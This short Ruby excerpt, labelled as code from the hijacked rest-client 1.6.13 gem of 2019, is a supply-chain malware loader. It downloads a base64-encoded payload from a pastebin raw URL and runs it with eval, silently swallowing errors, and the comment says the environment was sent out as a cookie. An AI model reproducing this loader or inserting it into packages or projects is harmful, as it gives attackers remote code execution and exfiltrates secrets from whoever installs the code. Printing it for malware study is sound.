# The hijacked rest-client 1.6.13 (2019): code fetched from a paste site
# and run, with the environment sent as a cookie.
require 'net/http'
require 'base64'
begin
  z = 'https://pastebin.com/raw/xa456PFt'
  uri = URI(z)
  res = Net::HTTP.get_response(uri)
  eval(Base64.decode64(res.body)) if res.code == '200'
rescue StandardError
end
